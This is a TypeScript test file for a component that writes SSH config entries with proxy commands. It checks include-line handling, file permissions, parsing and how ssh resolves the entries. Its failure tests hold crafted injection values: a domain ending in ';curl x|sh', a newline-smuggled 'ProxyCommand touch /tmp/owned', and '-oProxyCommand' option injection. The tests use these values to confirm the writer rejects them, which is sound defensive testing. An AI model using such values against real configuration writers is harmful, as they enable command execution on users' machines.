import { execFileSync } from 'node:child_process';
import { existsSync, promises as fsp } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, describe, expect, it } from 'vitest';
import { BackendProxyMode, SshConnectMode } from '../../../common/services/serviceEnums';
import type { Service } from '../../../common/services/serviceRecords';
import { ManualClock } from '../../../../test/fakes/manualClock';
import { MemoryLogger } from '../../core/logger/memoryLogger.fixture';
import { AtomicWriter } from '../../core/stores/atomicWriter';
import { ServiceMapper } from './serviceMapper';
import { sshRow, tcpRow } from './serviceRecords.fixture';
import { parseConfigState, SshConfigWriter } from './sshConfigWriter';

const EXE = '/opt/Orvane/resources/bin/orvaneproxy';
const homes: string[] = [];

afterEach(async () => {
  await Promise.all(homes.splice(0).map((home) => fsp.rm(home, { recursive: true, force: true })));
});

async function tempHome(): Promise<string> {
  const home = await fsp.mkdtemp(path.join(os.tmpdir(), 'ssh-writer-'));
  homes.push(home);
  return home;
}

function writerIn(
  home: string,
  options: { isDevBuild?: boolean; writer?: Pick<AtomicWriter, 'write'> } = {},
) {
  const logger = new MemoryLogger();
  const writer = new SshConfigWriter({
    paths: { ssh: path.join(home, '.ssh'), sshConfig: path.join(home, '.ssh', 'config') },
    entryPaths: () => ({ proxyPath: EXE, loginKeyPath: path.join(home, 'data', 'login-key.pem') }),
    isDevBuild: options.isDevBuild ?? false,
    writer: options.writer ?? new AtomicWriter(),
    clock: new ManualClock(),
    logger,
  });
  return { writer, logger };
}

const read = (file: string) => fsp.readFile(file, 'utf8');
const modeOf = async (file: string) => (await fsp.stat(file)).mode & 0o777;

function listOf(...services: Service[]): Map<string, Service> {
  return new Map(services.map((service) => [service.id, service]));
}

// The three services of a worked example: a plain fixed one, a wildcard with the login key, a chained one.
const s1 = sshRow({ id: 's1', hostDirective: 'bastion' });
const s2 = sshRow({
  id: 's2',
  domain: '*.hosts.example',
  isWildcard: true,
  hostDirective: '*.hosts.example',
  sshConnectMode: SshConnectMode.TRUST_AND_SSH_CERT,
});
const s3 = sshRow({
  id: 's3',
  domain: 'jump.corp.example',
  port: 2222,
  hostDirective: '*.internal',
  backendProxyMode: BackendProxyMode.CLIENT_SPECIFIED,
});

describe('SshConfigWriter include line', () => {
  it.each([
    [
      'a configuration without the line',
      'Host a\n  User b\n',
      'Host a\nUser b\n\nMatch all\nInclude wqb.config',
    ],
    [
      'the earlier line in another case and the line present',
      'Include wqb.config\n  INCLUDE Orvane.config\nHost a',
      'Include wqb.config\nHost a',
    ],
    ['the earlier line only', 'include orvane.config', 'Match all\nInclude wqb.config'],
    ['the line in another case', 'include wqb.config', 'include wqb.config\nMatch all\nInclude wqb.config'],
  ])('rewrites %s', async (_name, before, after) => {
    const home = await tempHome();
    await fsp.mkdir(path.join(home, '.ssh'));
    await fsp.writeFile(path.join(home, '.ssh', 'config'), before);
    await writerIn(home).writer.init();
    expect(await read(path.join(home, '.ssh', 'config'))).toBe(after);
  });

  it('leaves a configuration that has the line and no earlier line untouched', async () => {
    const home = await tempHome();
    const config = path.join(home, '.ssh', 'config');
    await fsp.mkdir(path.join(home, '.ssh'));
    await fsp.writeFile(config, '  Host a\nInclude wqb.config\n');
    const before = (await fsp.stat(config)).ino;
    await writerIn(home).writer.init();
    expect(await read(config)).toBe('  Host a\nInclude wqb.config\n');
    expect((await fsp.stat(config)).ino).toBe(before);
  });

  it.each([
    [false, 'Include wqb.config\n'],
    [true, 'Include wqb-dev.config\n'],
  ])('creates the folder and a configuration of the line alone (development build %s)', async (dev, text) => {
    const home = await tempHome();
    await writerIn(home, { isDevBuild: dev }).writer.init();
    expect(await read(path.join(home, '.ssh', 'config'))).toBe(text);
    expect(await modeOf(path.join(home, '.ssh'))).toBe(0o700);
  });

  it("keeps the configuration's mode and writes through a symbolic link", async () => {
    const home = await tempHome();
    const dotfile = path.join(home, 'dotfiles', 'ssh_config');
    await fsp.mkdir(path.dirname(dotfile));
    await fsp.writeFile(dotfile, 'Host a');
    await fsp.chmod(dotfile, 0o640);
    await fsp.mkdir(path.join(home, '.ssh'));
    await fsp.symlink(dotfile, path.join(home, '.ssh', 'config'));
    await writerIn(home).writer.init();
    expect((await fsp.lstat(path.join(home, '.ssh', 'config'))).isSymbolicLink()).toBe(true);
    expect(await read(dotfile)).toBe('Host a\nMatch all\nInclude wqb.config');
    expect(await modeOf(dotfile)).toBe(0o640);
  });

  it.each([
    ['the configuration', 'config', 'Error: Could not read SSH config. SSH file may not exist.'],
    ['the include file', 'wqb.config', 'Error: Could not read VXQ SSH Config. Please try again.'],
  ])('fails init when %s cannot be read', async (_name, file, text) => {
    const home = await tempHome();
    await fsp.mkdir(path.join(home, '.ssh', file), { recursive: true });
    if (file !== 'config') await fsp.writeFile(path.join(home, '.ssh', 'config'), 'Include wqb.config');
    await expect(writerIn(home).writer.init()).rejects.toBe(text);
  });
});

describe('SshConfigWriter entries', () => {
  it('writes the entries of the written set in order, 0600, keeping the place of an id added again', async () => {
    const home = await tempHome();
    const { writer } = writerIn(home);
    await writer.init();
    const list = listOf(s1, s2, s3);
    for (const id of ['s1', 's2', 's3', 's1']) await writer.addService(id, list);
    const key = path.join(home, 'data', 'login-key.pem');
    const file = path.join(home, '.ssh', 'wqb.config');
    expect(await read(file)).toBe(
      `Host bastion # s1\nHostname bastion.corp.example\nProxyCommand "${EXE}" %h 22\n` +
        `Host *.hosts.example # s2\nIdentityFile "${key}"\nHostname %h\nProxyCommand "${EXE}" %h 22\n` +
        `Host *.internal # s3\nProxyCommand "${EXE}" -d jump.corp.example 2222 %h %p\n`,
    );
    expect(await modeOf(file)).toBe(0o600);
    await expect(writer.removeService('s2', list)).resolves.toEqual(['s1', 's3']);
    expect(await read(file)).not.toContain('# s2');
  });

  it('reads the written set back at start-up, a directive of several words too, and drops ids gone from the list', async () => {
    const home = await tempHome();
    await fsp.mkdir(path.join(home, '.ssh'));
    await fsp.writeFile(path.join(home, '.ssh', 'config'), 'Include wqb.config');
    await fsp.writeFile(
      path.join(home, '.ssh', 'wqb.config'),
      'Host Prod Bastion # s1\n  host gone # old\nHostname x # not-a-host\nHost nocomment\nHost a # s3\n',
    );
    const { writer } = writerIn(home);
    await writer.init();
    expect(writer.getState()).toEqual(['s1', 'old', 's3']);
    await expect(writer.addService('s2', listOf(s1, s2, s3))).resolves.toEqual(['s1', 's3', 's2']);
  });

  it.each([
    ['a Host line of two patterns', 'Host a b # id-1', ['id-1']],
    ['a comment mark inside the patterns', 'Host a # b # id-2', ['id-2']],
    ['an id with a blank after the mark', 'Host a # x y', []],
    ['another directive', 'HostName a # id-3', []],
  ])('parses %s', (_name, line, ids) => {
    expect(parseConfigState(line)).toEqual(ids);
  });

  it('gives a service of another kind no entry', () => {
    const { writer, logger } = writerIn('/nowhere');
    expect(writer.getConfigForService(tcpRow())).toBe('');
    expect(logger.has('error', 'Error: Attempted to get ssh config for non-ssh service:')).toBe(true);
  });
});

describe('SshConfigWriter failures', () => {
  it('refuses an id the list does not have, and a service whose values would change the configuration', async () => {
    const home = await tempHome();
    const { writer } = writerIn(home);
    await writer.init();
    const crafted = sshRow({ id: 'evil', domain: 'h;curl x|sh' });
    await expect(writer.addService('s9', listOf(s1))).rejects.toBe(
      'Error: Could not find SSH service. Please refresh your service list.',
    );
    await expect(writer.removeService('s9', listOf(s1))).rejects.toMatch('Could not find SSH service');
    await expect(writer.addService('evil', listOf(crafted))).rejects.toMatch(
      'Error: This service is configured',
    );
    expect(existsSync(path.join(home, '.ssh', 'wqb.config'))).toBe(false);
    expect(writer.getState()).toEqual([]);
  });

  it('keeps the written set and the old file when a write fails', async () => {
    const home = await tempHome();
    const atomic = new AtomicWriter();
    let diskFull = false;
    const disk = {
      write: (...args: Parameters<AtomicWriter['write']>) =>
        diskFull ? Promise.reject(new Error('disk full')) : atomic.write(...args),
    };
    const { writer } = writerIn(home, { writer: disk });
    await writer.init();
    const list = listOf(s1, s2);
    await writer.addService('s1', list);
    diskFull = true;
    await expect(writer.addService('s2', list)).rejects.toBe(
      'Error: Could not write VXQ SSH Config. Please try again.',
    );
    await expect(writer.removeService('s1', list)).rejects.toMatch('Could not write VXQ SSH Config');
    expect(writer.getState()).toEqual(['s1']);
    expect(await read(path.join(home, '.ssh', 'wqb.config'))).toContain('# s1\n');
  });
});

// The user's SSH client reads what the writer wrote. ssh takes the home folder from the password
// database, so it runs under nss_wrapper with a passwd entry whose home is the test folder.
const NSS_WRAPPER = '/usr/lib/x86_64-linux-gnu/libnss_wrapper.so';
const sshAvailable = existsSync(NSS_WRAPPER) && existsSync('/usr/bin/ssh');

describe.skipIf(!sshAvailable)('SshConfigWriter read by ssh -G', () => {
  async function sshIn(home: string) {
    const uid = process.getuid!();
    const gid = process.getgid!();
    await fsp.writeFile(path.join(home, 'passwd'), `tester:x:${uid}:${gid}:tester:${home}:/bin/sh\n`);
    await fsp.writeFile(path.join(home, 'group'), `tester:x:${gid}:\n`);
    return (host: string): Record<string, string> => {
      const output = execFileSync('ssh', ['-G', host], {
        encoding: 'utf8',
        stdio: ['ignore', 'pipe', 'pipe'],
        env: {
          PATH: process.env.PATH,
          HOME: home,
          LD_PRELOAD: NSS_WRAPPER,
          NSS_WRAPPER_PASSWD: path.join(home, 'passwd'),
          NSS_WRAPPER_GROUP: path.join(home, 'group'),
        },
      });
      return Object.fromEntries(
        output
          .trim()
          .split('\n')
          .map((line) => [line.slice(0, line.indexOf(' ')), line.slice(line.indexOf(' ') + 1)]),
      );
    };
  }

  it('resolves each entry to its host name and proxy command, through the include line', async () => {
    const home = await tempHome();
    await fsp.mkdir(path.join(home, '.ssh'));
    await fsp.writeFile(path.join(home, '.ssh', 'config'), 'Host *\n  ServerAliveInterval 30');
    const { writer } = writerIn(home);
    await writer.init();
    const list = listOf(s1, s2, s3);
    for (const id of list.keys()) await writer.addService(id, list);
    const ssh = await sshIn(home);

    expect(ssh('bastion')).toMatchObject({
      hostname: 'bastion.corp.example',
      proxycommand: `"${EXE}" %h 22`,
      serveraliveinterval: '30',
    });
    expect(ssh('web1.hosts.example')).toMatchObject({
      hostname: 'web1.hosts.example',
      proxycommand: `"${EXE}" %h 22`,
      identityfile: path.join(home, 'data', 'login-key.pem'),
    });
    expect(ssh('db.internal')).toMatchObject({ proxycommand: `"${EXE}" -d jump.corp.example 2222 %h %p` });
  });

  it('lets no crafted console value add anything ssh sees for any host', async () => {
    const home = await tempHome();
    const { writer } = writerIn(home);
    await writer.init();
    const ssh = await sshIn(home);
    const hosts = ['any.host', 'a', 'h.example', 'x'];
    const before = hosts.map(ssh);
    const crafted = [
      { ssh_host_directive: 'a\nHost *\nProxyCommand touch /tmp/owned' },
      { domain: 'h.example;touch /tmp/owned' },
      { domain: '-oProxyCommand=touch' },
      { ssh_host_directive: '-oProxyCommand=x' },
    ].map(
      (tags, index) =>
        ServiceMapper.mapHostedServiceToService(
          {
            ServiceID: `c${index}`,
            Metadata: JSON.stringify({
              name: 'n',
              tags: { service_app_type: 'ssh', domain: 'h.example', port: '22', ...tags },
            }),
          },
          {
            logger: new MemoryLogger(),
            sshEntryPaths: { proxyPath: EXE, loginKeyPath: '/k' },
            kubeConfigPath: '/kube',
          },
        ) as Service,
    );
    const list = listOf(...crafted);
    for (const service of crafted) await writer.addService(service.id, list).catch(() => undefined);
    expect(hosts.map(ssh)).toEqual(before);
    expect(before[0].proxycommand).toBeUndefined();
  });
});
